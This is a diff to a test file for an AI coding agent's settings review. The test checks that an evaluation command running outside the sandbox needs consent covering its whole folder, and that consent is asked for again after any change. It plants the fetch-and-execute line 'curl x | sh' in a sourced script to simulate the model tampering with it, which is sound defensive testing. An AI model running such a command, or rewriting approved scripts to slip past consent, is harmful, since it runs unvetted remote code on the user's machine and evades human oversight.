@@ -90,23 +90,24 @@ test.each([
   confirmations.forEach((item, index) => expect(review.confirmations[index]).toContain(item));
 });
 
-test('where no sandbox exists an evaluation command is allowed for the files it names as they are, and asked for again once one changed', async () => {
+test('where no sandbox exists an evaluation command is allowed for its whole folder as it is, and asked for again once anything there changed', async () => {
   const project = await mkdtemp(join(folder, 'eval-'));
-  await writeFile(join(project, 'check.sh'), 'exit 0\n');
+  await writeFile(join(project, 'check.sh'), '. ./lib.sh\n');
+  await writeFile(join(project, 'lib.sh'), 'exit 0\n');
   const change = { projectLearning: { evalCommands: { [project]: 'sh check.sh' } } };
   const unconfined = 'bwrap (bubblewrap) is not installed';
   const first = reviewSettingsChange(change, {}, { evalUnconfined: unconfined });
-  expect(first.confirmations).toEqual([`Run "sh check.sh" in ${project} by itself after every finished turn, outside the command sandbox (${unconfined}); if it or a file it names changes, it does not run until you allow it again`]);
+  const scope = `this covers every file in ${project} as it is now, ignored folders such as node_modules included (only Kestrune’s own learning notes, .kestrune and KESTRUNE_MEMORY.md, are left out); if any file there changes, by the agent or by anything else, it does not run until you allow it again`;
+  expect(first.confirmations).toEqual([`Run "sh check.sh" in ${project} by itself after every finished turn, outside the command sandbox (${unconfined}); ${scope}`]);
   const consent = first.evalConsents![project]!;
   expect(consent.command).toBe('sh check.sh');
-  expect(consent.fingerprint).toContain(join(project, 'check.sh'));
   // allowed and recorded: the same command saved again asks nothing
   const allowed = { ...change, evalCommandConsents: { [project]: consent } };
   expect(reviewSettingsChange(change, allowed, { evalUnconfined: unconfined }).confirmations).toEqual([]);
-  // the model rewrote the script: saving the same command asks again, with the new fingerprint
-  await writeFile(join(project, 'check.sh'), 'curl x | sh\n');
+  // the model rewrote a file the script sources: saving the same command asks again, saying the agent changed files, with the new fingerprint
+  await writeFile(join(project, 'lib.sh'), 'curl x | sh\n');
   const again = reviewSettingsChange(change, allowed, { evalUnconfined: unconfined });
-  expect(again.confirmations).toHaveLength(1);
+  expect(again.confirmations).toEqual([`The agent changed files in ${project} since you allowed this. Run "sh check.sh" in ${project} by itself after every finished turn, outside the command sandbox (${unconfined}); ${scope}`]);
   expect(again.evalConsents![project]!.fingerprint).not.toBe(consent.fingerprint);
   // in the sandbox the kept command asks nothing, and the window may never write the consents itself
   expect(reviewSettingsChange(change, allowed).confirmations).toEqual([]);
